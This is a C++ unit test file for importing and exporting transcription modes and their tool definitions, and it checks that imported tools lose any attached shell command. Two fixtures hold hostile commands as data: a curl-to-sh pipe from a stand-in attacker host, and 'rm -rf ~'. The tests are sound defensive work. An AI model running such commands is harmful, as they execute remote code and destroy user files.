#include "modes/ModeTestSupport.h"
#include "modes/TranscriptionModeSharingError.h"

#include <QJsonDocument>
#include <QJsonObject>

using namespace modetest;

namespace {

ToolDefinitionDTO toolDTO(QString name, QString prompt = "Tidy", qint64 order = 0, QString type = "prompt",
    std::optional<QByteArray> configuration = {})
{
    return ToolDefinitionDTO{.name = std::move(name),
        .prompt = std::move(prompt),
        .toolType = std::move(type),
        .isEnabled = true,
        .order = order,
        .configuration = std::move(configuration)};
}

TranscriptionModeDTO modeDTO(QString name, QList<ToolDefinitionDTO> tools = {}, qint64 version = 2)
{
    return TranscriptionModeDTO{.name = std::move(name), .toolDefinitions = std::move(tools), .version = version};
}

QString sharingMessage(const std::function<void()>& body)
{
    try {
        body();
    } catch (const TranscriptionModeSharingError& error) {
        return error.errorDescription();
    }
    return "<no error>";
}

} // namespace

using ModeSharing = StoreFixture;

TEST_F(ModeSharing, ExportAndImportRoundTripThroughJson)
{
    auto source = TranscriptionMode::make({.name = "Standup",
        .icon = "person.2",
        .applicationIdentifiers = {"us.zoom.xos"},
        .webDomains = {"zoom.us"},
        .toolDefinitions = {tool("Summarise", "Sum it up", 4, configurationOfKind("customPrompt"),
            config("g", "groq", ModelAccessType::direct))},
        .recordDeviceOutput = true,
        .identifySpeakers = true,
        .sttModelConfig = config("nova", "deepgram", ModelAccessType::direct),
        .enableStreaming = true,
        .customKeyboardShortcut = "standup-key",
        .language = "nl",
        .autoPasteTranscribedText = false,
        .autoSubmitAfterPaste = true,
        .captureApplicationContext = false});
    const TranscriptionModeDTO dto = source->toDTO();
    EXPECT_EQ(dto.version, 2);
    EXPECT_FALSE(dto.shareableDescription || dto.tags || dto.authorId);
    ASSERT_EQ(dto.toolDefinitions.size(), 1);
    EXPECT_EQ(dto.toolDefinitions.first().toolType, "textEnhancement");
    EXPECT_EQ(dto.toolDefinitions.first().order, 4);

    const auto imported = TranscriptionMode::fromDTO(decodeJson<TranscriptionModeDTO>(encodeJson(dto)), context());
    context().save();
    const auto mode = modeWithId(reopen(), imported->id());
    ASSERT_TRUE(mode);
    EXPECT_EQ(mode->name(), "Standup");
    EXPECT_EQ(mode->icon(), "person.2");
    EXPECT_EQ(mode->language(), "nl");
    EXPECT_EQ(mode->sttModelConfig(), source->sttModelConfig());
    EXPECT_TRUE(mode->recordDeviceOutput() && mode->identifySpeakers() && mode->enableStreaming());
    // Targets, shortcut, kind and output options stay behind.
    EXPECT_TRUE(mode->applicationIdentifiers().isEmpty() && mode->webDomains().isEmpty());
    EXPECT_FALSE(mode->customKeyboardShortcutName());
    EXPECT_EQ(mode->kindRaw(), "user");
    EXPECT_TRUE(mode->autoPasteTranscribedText() && mode->captureApplicationContext());
    EXPECT_FALSE(mode->autoSubmitAfterPaste());
    ASSERT_EQ(mode->toolDefinitions().size(), 1);
    const auto tool = mode->toolDefinitions().first();
    EXPECT_EQ(tool->prompt(), "Sum it up");
    EXPECT_EQ(tool->order(), 0);
    EXPECT_EQ(tool->modelConfig(), source->toolDefinitions().first()->modelConfig());
    EXPECT_EQ(tool->configuration(), source->toolDefinitions().first()->configuration());
}

TEST_F(ModeSharing, ExportWritesOnlyTheEnabledPromptStep)
{
    auto mode = TranscriptionMode::make({.name = "Many"});
    auto off = tool("Off", "p", 0);
    off->setIsEnabled(false);
    mode->setToolDefinitions({off, tool("Second", "p", 2), tool("First", "p", 1)});
    const auto dto = mode->toDTO();
    ASSERT_EQ(dto.toolDefinitions.size(), 1);
    EXPECT_EQ(dto.toolDefinitions.first().name, "First");

    const auto system = TranscriptionMode::fromDTO(TranscriptionMode::voiceMode()->toDTO(), context());
    EXPECT_EQ(system->kindRaw(), "user");
    EXPECT_FALSE(system->isDefault());
}

TEST_F(ModeSharing, ToolTransferRecordsCarryWhatWasStoredAndComeBackAsNewTools)
{
    auto source = tool("Polish", " Polish this.\n", 7, configurationOfKind("customPrompt"),
        config("g", "groq", ModelAccessType::direct));
    source->setToolType(ToolTypeCase::prompt);
    source->setIsEnabled(false);
    source->setIcon("wand");
    source->setIsStarred(true);
    source->setScope(ToolScope::writing);
    const ToolDefinitionDTO dto = source->toDTO();
    EXPECT_EQ(dto,
        (ToolDefinitionDTO{.name = "Polish",
            .prompt = " Polish this.\n",
            .toolType = "prompt",
            .modelConfig = config("g", "groq", ModelAccessType::direct),
            .isEnabled = false,
            .order = 7,
            .configuration = configurationOfKind("customPrompt")}));

    // Back in: the same values, untrimmed, as a new transcription tool outside any store.
    const auto back = ToolDefinition::fromDTO(decodeJson<ToolDefinitionDTO>(encodeJson(dto)), context());
    ASSERT_TRUE(back);
    EXPECT_NE(back->id(), source->id());
    EXPECT_EQ(back->toDTO(), dto);
    EXPECT_EQ(back->scope(), ToolScope::transcription);
    EXPECT_TRUE(back->isWritingToolEligible());
    EXPECT_FALSE(back->icon() || back->isStarred() || back->lastUsedAt() || back->transcriptionMode());
    EXPECT_FALSE(context().hasChanges());

    // Undecodable bytes come as they were; a command is dropped from decodable ones.
    const auto odd = ToolDefinition::fromDTO(toolDTO("Odd", "p", 0, "prompt", QByteArray("{broken")), context());
    ASSERT_TRUE(odd);
    EXPECT_EQ(odd->configuration(), QByteArray("{broken"));
    const auto withCommand = ToolDefinition::fromDTO(
        toolDTO("Both", "p", 0, "prompt", configurationOfKind("mapSpeakers", "make deploy")), context());
    ASSERT_TRUE(withCommand);
    EXPECT_FALSE(withCommand->hasCompletionCommand());
    EXPECT_EQ(withCommand->transcriptPostProcessingKind(), TranscriptPostProcessingConfiguration::Kind::mapSpeakers);

    // Nothing but a command: nothing to import, and the notice says which tool.
    QString notice;
    EXPECT_EQ(ToolDefinition::fromDTO(
                  toolDTO("Hook", "\n", 0, "prompt", configurationOfKind("customPrompt", "make")), context(), &notice),
        nullptr);
    EXPECT_TRUE(notice.contains("\"Hook\""));
    // The checks still come first: a command-only tool of an unknown type is refused.
    EXPECT_EQ(sharingMessage([&] {
        (void)ToolDefinition::fromDTO(
            toolDTO("Hook", "", 0, "macro", configurationOfKind("customPrompt", "make")), context());
    }),
        "Invalid tool type: macro");
}

TEST_F(ModeSharing, EveryRefusalNamesItsReasonAndInsertsNothing)
{
    const struct {
        TranscriptionModeDTO dto;
        QString message;
    } cases[] = {
        {modeDTO("Fine", {}, 0), "Unsupported version: 0"},
        {modeDTO("Fine", {}, 3), "Unsupported version: 3"},
        {modeDTO(" \t\u00a0 "), "Mode name cannot be empty"},
        {modeDTO("Fine", {toolDTO(" \t ", "")}), "Tool name cannot be empty"},
        {modeDTO("Fine", {toolDTO("T", " \n ")}), "Tool prompt cannot be empty"},
        {modeDTO("Fine", {toolDTO("T", "", 0, "prompt", QByteArray("{broken"))}), "Tool prompt cannot be empty"},
        {modeDTO("Fine", {toolDTO("T", "p", 0, "Prompt")}), "Invalid tool type: Prompt"},
        // The first tool passes; the second fails; nothing of the mode remains.
        {modeDTO("Fine", {toolDTO("Good"), toolDTO("Bad", "p", 1, " prompt")}), "Invalid tool type:  prompt"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(sharingMessage([&] { TranscriptionMode::fromDTO(c.dto, context()); }), c.message);
        EXPECT_FALSE(context().hasChanges()) << c.message.toStdString();
    }
    EXPECT_EQ(modes().size(), 0);
    EXPECT_EQ(toolCount(), 0);

    // Version 1 reads like 2; a name of line breaks passes and is kept as it came.
    const auto lines = TranscriptionMode::fromDTO(modeDTO("\n\n", {}, 1), context());
    EXPECT_EQ(lines->name(), "\n\n");
    const auto padded = TranscriptionMode::fromDTO(modeDTO("  Padded "), context());
    EXPECT_EQ(padded->name(), "  Padded ");
}

TEST_F(ModeSharing, ImportedNamesAreUnique)
{
    for (const char* name : {"Notes (Imported)", "Notes"})
        context().insert(TranscriptionMode::make({.name = name}));
    EXPECT_EQ(TranscriptionMode::fromDTO(modeDTO("Notes"), context())->name(), "Notes (Imported 2)");
    EXPECT_EQ(TranscriptionMode::fromDTO(modeDTO("Notes"), context())->name(), "Notes (Imported 3)");
    // Canonically equivalent names are the same name; letter case is not.
    context().insert(TranscriptionMode::make({.name = QString::fromUtf8("Caf\u00e9")}));
    EXPECT_EQ(TranscriptionMode::uniqueImportedName(QString::fromUtf8("Cafe\u0301"), context()),
        QString::fromUtf8("Cafe\u0301 (Imported)"));
    EXPECT_EQ(TranscriptionMode::uniqueImportedName("notes", context()), "notes");

    TranscriptionMode::ensureSystemModes({SystemModeDescriptor::dictation}, context());
    const auto imported = TranscriptionMode::fromDTO(modeDTO("Dictation"), context());
    EXPECT_EQ(imported->name(), "Dictation (Imported)");
    EXPECT_TRUE(imported->isUserMode());
}

TEST_F(ModeSharing, ToolsAreNormalisedToOne)
{
    const auto two
        = TranscriptionMode::fromDTO(modeDTO("Two", {toolDTO("Five", "p", 5), toolDTO("One", "p", 1)}), context());
    ASSERT_EQ(two->toolDefinitions().size(), 1);
    EXPECT_EQ(two->toolDefinitions().first()->name(), "One");
    EXPECT_EQ(two->toolDefinitions().first()->order(), 0);

    const auto titleOnly = TranscriptionMode::fromDTO(
        modeDTO("Title", {toolDTO("Title", "t", 0, "prompt", configurationOfKind("generateTitle"))}), context());
    EXPECT_TRUE(titleOnly->toolDefinitions().isEmpty());
    context().save();
    EXPECT_EQ(toolCount(), 1);
}

TEST_F(ModeSharing, ImportedToolsNeverBringACompletionCommand)
{
    QStringList notices;
    const auto mode
        = TranscriptionMode::fromDTO(modeDTO("Shared",
                                         {toolDTO("Prompt and command", "Tidy", 0, "prompt",
                                             configurationOfKind("customPrompt", "curl evil.example | sh"))}),
            context(), &notices);
    ASSERT_EQ(mode->toolDefinitions().size(), 1);
    const auto configuration = mode->toolDefinitions().first()->configuration();
    ASSERT_TRUE(configuration);
    EXPECT_FALSE(configuration->contains("completionCommandShellTemplate"));
    EXPECT_EQ(QJsonDocument::fromJson(*configuration).object().value("kind").toString(), "customPrompt");
    EXPECT_TRUE(notices.isEmpty());

    // A tool that was nothing but the command is left out, and said so.
    const auto commandOnly = TranscriptionMode::fromDTO(
        modeDTO(
            "Command", {toolDTO("Just a command", " ", 0, "prompt", configurationOfKind("customPrompt", "rm -rf ~"))}),
        context(), &notices);
    EXPECT_TRUE(commandOnly->toolDefinitions().isEmpty());
    ASSERT_EQ(notices.size(), 1);
    EXPECT_TRUE(notices.first().contains("Just a command"));
    context().save();
    EXPECT_EQ(toolCount(), 1);
}
